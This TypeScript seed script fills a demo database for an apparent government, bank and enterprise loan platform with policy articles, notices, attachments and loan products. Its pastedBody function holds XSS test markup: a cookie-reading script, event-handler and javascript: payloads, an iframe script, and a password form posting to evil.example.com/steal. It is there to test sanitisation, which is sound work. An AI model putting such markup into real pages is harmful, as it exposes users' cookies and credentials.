/*
 * Fills the demo database with policy and notice articles, their attachments, the file-information
 * list and the financial products. seedPublications drives everything: each file is written to
 * published_file first, and the id that comes back is built into the link inside the article body.
 * Dates are counted back from BASE and the random picks come from the generator passed in, so the
 * order of draws is part of the result: an added or removed draw shifts the ones after it. Ids are
 * numbered from loop counters, so they are the same on each run.
 */
import type { Db } from '../db/index.js'
import type { Random } from './random.js'
import { bankId, BANKS } from './people.js'
import { publishedFilePath } from '../publications/files.js'
import { samplePdf, sampleDocx, samplePng } from '../publications/sampleFiles.js'
import { formatDateTime } from '../db/dates.js'

/**
 * Two digits keep ids such as policy-02 and policy-10 in number order when sorted as text; from
 * 100 on that no longer holds.
 */
const pad = (n: number) => String(n).padStart(2, '0')
/** Demo dates count back from a fixed day, so every seed gives the same lists. */
const BASE = Date.UTC(2026, 11, 20, 1, 30, 0)
/**
 * Month 11 is December, as Date.UTC counts months from 0. For example, daysBack(3, 8) is 3 days
 * and 8 hours before 20 December 01:30 UTC, which is 16 December 17:30 UTC.
 */
const daysBack = (d: number, hours = 0): string => formatDateTime(new Date(BASE - d * 86_400_000 - hours * 3600_000))

type FileKind = 'pdf' | 'docx' | 'png'

/**
 * Builds the bytes for one file. The topic shows up in the PDF alone, a DOCX carries just the
 * title, and a PNG is a plain picture that uses neither. PNG is also the fallback for a kind that
 * is not pdf or docx.
 */
function fileBody(kind: FileKind, title: string, topic: string): Buffer {
  if (kind === 'pdf')
    return samplePdf(title, [
      [`主题：${topic}`, '本文件由项目管理部门发布，供企业、银行及各级工作人员参阅。', '', '一、适用范围与目的', '二、企业、银行及审批人员的职责', '三、办理步骤与时限'],
      ['四、需留存的材料', '五、联系方式', '', '本示例文件代替正式发布的原件。'],
    ])
  if (kind === 'docx') return sampleDocx(title, ['本文件由项目管理部门发布，供企业、银行及各级工作人员参阅。', '一、适用范围', '二、工作要求', '三、联系方式'])
  return samplePng(480, 320, '#2f7fe0')
}

/** `listed`: offered by the file-information list as a manual or a bulletin; otherwise an article's attachment. */
function putFile(db: Db, id: string, fileName: string, topic: string, listed: 'manual' | 'bulletin' | false, date: string): string {
  // The kind comes from the text after the last dot, and the cast does not check it. File names
  // therefore have to end in pdf, docx or png in lower case.
  const kind = fileName.slice(fileName.lastIndexOf('.') + 1) as FileKind
  // One argument fills two columns: listed becomes the flag 1 or 0, and the same value becomes the
  // category, with false stored as NULL. The title is the file name without its extension.
  db.prepare('INSERT INTO published_file (id, file_name, ext, data, listed, category, create_date) VALUES (?, ?, ?, ?, ?, ?, ?)').run(
    id,
    fileName,
    kind,
    fileBody(kind, fileName.replace(/\.[^.]+$/, ''), topic),
    listed ? 1 : 0,
    listed || null,
    date,
  )
  return id
}

/**
 * Both the file id and the text go into the markup as they are, so the id has to be one that
 * putFile has stored.
 */
const link = (fileId: string, text: string) => `<a href="${publishedFilePath(fileId)}">${text}</a>`

/** An article body as the publishing desk writes it: paragraphs, sometimes a table, attachment links at the end. */
function articleBody(paragraphs: string[], attachments: [id: string, name: string][]): string {
  // Paragraphs are inserted as HTML without escaping, so the texts in the tables here must be
  // valid markup. With no attachments the heading for them is left out too.
  const body = paragraphs.map((p) => `<p style="text-indent:2em">${p}</p>`).join('')
  const files = attachments.length ? `<p><strong>附件：</strong></p>${attachments.map(([id, name]) => `<p>${link(id, name)}</p>`).join('')}` : ''
  return body + files
}

/**
 * A notice that came through a copy-paste from a web page: scripts, handlers, frames, styles and
 * foreign links around an ordinary text. The app must show only the text and the attachment link.
 */
function pastedBody(attachment: [id: string, name: string]): string {
  // The fragments that run script set the same window property to different values (the cookie
  // string, 1, 2, 3 and 4), so a value found there tells which one ran.
  return [
    '<p>近期，个别不法分子冒用“政银企合作平台”名义，以“低息贷款”“快速放款”为由收取所谓保证金、手续费。</p>',
    '<script>window.__pasted = document.cookie</script>',
    '<img src="x" onerror="window.__pasted = 1">',
    '<p>平台从不以任何名义向企业收取费用，请通过本应用办理业务。<a href="javascript:window.__pasted=2">点击领取补贴</a></p>',
    '<iframe srcdoc="<script>parent.__pasted=3</script>" src="https://evil.example.com/"></iframe>',
    '<style>@import url(https://evil.example.com/x.css); body { display: none }</style>',
    '<svg onload="window.__pasted=4"><circle r="4"/></svg>',
    '<p>如遇可疑情况，请拨打当地金融办电话核实。<a href="//evil.example.com/form">在线登记</a></p>',
    '<form action="https://evil.example.com/steal"><input name="password"><button>提交</button></form>',
    `<p><strong>附件：</strong></p><p>${link(attachment[0], attachment[1])}</p>`,
  ].join('')
}

/**
 * Newest first: the entry at index 0 gets the latest date. The kind beside each file name has to
 * agree with its extension, because putFile goes by the extension.
 */
const POLICIES: [title: string, paragraphs: string[], files: [kind: FileKind, name: string][]][] = [
  [
    '关于印发《政银企合作贷款风险补偿资金管理办法》的通知',
    ['为进一步缓解中小微企业融资难、融资贵问题，发挥财政资金引导作用，现将管理办法印发给你们，请认真贯彻执行。', '合作银行应按季度报送贷款发放及风险情况，各市县金融办做好审核工作。'],
    [['pdf', '风险补偿资金管理办法.pdf'], ['docx', '风险补偿申请表.docx']],
  ],
  ['关于做好2026年度普惠小微贷款工作的指导意见', ['各合作银行要扩大信用贷款投放，优化续贷流程，对符合条件的企业做到应续尽续。'], [['pdf', '普惠小微贷款工作指导意见.pdf']]],
  ['续贷业务操作规程（试行）', ['企业在贷款到期前一个月内可通过平台发起续贷申请，银行应在十个工作日内完成审批。'], [['docx', '续贷业务操作规程.docx']]],
  ['关于调整贷款贴息比例的通知', ['自2027年1月1日起，对科技型中小企业的贷款贴息比例由30%调整为40%。'], []],
  ['企业信用信息归集与使用管理办法', ['平台归集的企业信用信息仅用于融资服务，未经企业授权不得向第三方提供。'], [['pdf', '企业信用信息管理办法.pdf']]],
]

const NOTICES: [title: string, paragraphs: string[], files: [kind: FileKind, name: string][]][] = [
  ['关于平台系统升级维护的通知', ['平台将于12月26日22:00至次日6:00进行系统升级，期间暂停服务，请提前安排业务。'], []],
  ['2026年度合作银行考核结果公示', ['根据考核办法，现将2026年度合作银行考核结果予以公示，公示期五个工作日。'], [['png', '考核结果公示.png']]],
  ['关于开展政银企对接活动的通知', ['各市县金融办组织辖区企业与合作银行开展对接，收集企业融资需求。'], [['docx', '企业融资需求登记表.docx']]],
]

/**
 * The rate is free text and may be null: a single figure, a range, a margin over LPR or a figure
 * with words around it. Code that reads it cannot expect a plain number.
 */
const PRODUCTS: [name: string, guarantee: string, rate: string | null, amount: string][] = [
  ['微捷贷', '信用', '3.85%', '300万元'],
  ['科创贷', '知识产权质押', '3.45%-4.35%', '1000万元'],
  ['税易贷', '信用', 'LPR+50BP', '500万元'],
  ['兴农贷', '保证', '年化3.65%起', '200万元'],
  ['厂房按揭贷', '抵押', null, '2000万元'],
  ['微捷贷（续贷版）', '信用', '3.95%', '300万元'],
  ['订单融资贷', '应收账款质押', '4.05%', '800万元'],
  ['园区创业贷', '保证', '3.60%-4.20%', '100万元'],
]

/** Articles, their files, the file-information list and the financial products. */
export function seedPublications(db: Db, rnd: Random): void {
  const putNews = db.prepare(
    'INSERT INTO news (id, kind, category_id, full_head, content, release_time, create_date) VALUES (?, ?, ?, ?, ?, ?, ?)',
  )
  // One counter runs through policies, the poster and notices, so attachment ids never repeat. The
  // policies use pf-att-01 to 05, the poster takes 06 and the notices 07 and 08.
  let fileNo = 0
  const files = (list: [FileKind, string][], topic: string, date: string): [string, string][] =>
    list.map(([, name]) => [putFile(db, `pf-att-${pad(++fileNo)}`, name, topic, false, date), name])

  // Enough policies and notices for two pages of twenty.
  for (let i = 0; i < 24; i++) {
    // The first five rounds take the written policies; the rest get a generated title and body.
    // The issue number falls as the date goes back: i = 5 gives issue 19 and i = 23 gives issue 1.
    // The random pick is drawn just for generated entries.
    const [title, paragraphs, list] = POLICIES[i] ?? [
      `普惠金融政策解读（第${24 - i}期）`,
      [`本期解读${rnd.pick(['贷款贴息', '风险补偿', '续贷流程', '信用贷款', '担保费补助'])}相关政策要点，供企业和银行参考。`],
      [],
    ]
    // The extra 0 to 8 hours vary the time of day without changing the order, since neighbouring
    // policies lie three days apart.
    const date = daysBack(i * 3, rnd.int(0, 8))
    putNews.run(`policy-${pad(i + 1)}`, 'policy', 1, title, articleBody(paragraphs, files(list, title, date)), date, date)
  }
  // This file must be stored before the article below, which needs its id for the link.
  const pasted = putFile(db, `pf-att-${pad(++fileNo)}`, '防诈骗宣传海报.png', 'anti-fraud poster', false, daysBack(1))
  putNews.run('notice-01', 'notice', 2, '关于防范冒用平台名义实施诈骗的风险提示', pastedBody([pasted, '防诈骗宣传海报.png']), daysBack(1), daysBack(1))
  // Starts at 1 because notice-01 is the fraud warning above. The loop adds notice-02 to
  // notice-23, which makes 23 notices in category 2.
  for (let i = 1; i < 23; i++) {
    const [title, paragraphs, list] = NOTICES[i - 1] ?? [`${rnd.pick(['青岚市', '云泽市', '松溪市'])}金融办工作动态（第${23 - i}期）`, ['本期通报辖区政银企合作贷款推进情况。'], []]
    // Odd day offsets from 3 to 45 keep these notices older than the warning, which is dated one
    // day back.
    const date = daysBack(i * 2 + 1, rnd.int(0, 8))
    putNews.run(`notice-${pad(i + 1)}`, 'notice', 2, title, articleBody(paragraphs, files(list, title, date)), date, date)
  }
  // Internal notices of another category; the app's notice list asks for category 2 only.
  putNews.run('notice-internal-01', 'notice', 1, '内部：平台运维值班安排', articleBody(['本周运维值班安排见附表。'], []), daysBack(0), daysBack(0))

  // The file-information list: the manuals, then the bulletins (more than a page of twenty).
  const manuals = ['企业端操作手册.pdf', '银行端操作手册.docx', '审批人员操作手册.pdf', '平台常见问题解答.docx', '额度申请操作指南.pdf', '续贷申请操作指南.pdf', '企业信息变更操作指南.docx', '贷后风险预警查看说明.pdf']
  const bulletins: string[] = []
  for (let n = 1; n <= 18; n++) bulletins.push(`2026年第${n}期贷后风险通报.${n % 5 === 0 ? 'docx' : 'pdf'}`)
  bulletins.push('逾期贷款情况通报示意图.png', '风险企业名单通报.docx', '金融办工作提示.pdf')
  const listed = [...manuals.map((name) => [name, 'manual'] as const), ...bulletins.map((name) => [name, 'bulletin'] as const)]
  // The 8 manuals and 21 bulletins become file-01 to file-29. Dates rise with the index, from 29
  // days back for the first manual to 1 day back for the last bulletin.
  listed.forEach(([name, category], i) => putFile(db, `file-${pad(i + 1)}`, name, name.replace(/\.[^.]+$/, ''), category, daysBack(listed.length - i)))

  const putProduct = db.prepare(
    'INSERT INTO financial_product (id, bank_id, product_name, guarantee_method, interest_rate, amount, sort) VALUES (?, ?, ?, ?, ?, ?, ?)',
  )
  // Each product from two banks, so the list pages.
  let sort = 0
  // Three rounds over eight products give 24 rows. Each round moves the bank on by three places,
  // wrapping at the end of BANKS: the first product goes to bank 1, then to bank 4 if there are
  // more than three banks. Later rounds add a suffix to the name, so the repeats can be told
  // apart.
  for (const round of [0, 1, 2])
    PRODUCTS.forEach(([name, guarantee, rate, amount], i) => {
      // Counted across the rounds, so it serves both as the unique number in the id and as the
      // display order, 1 to 24.
      sort++
      const bank = bankId(((i + round * 3) % BANKS.length) + 1)
      putProduct.run(`product-${pad(sort)}`, bank, round === 0 ? name : `${name}·${['', '二期', '三期'][round]}`, guarantee, rate, amount, sort)
    })
}
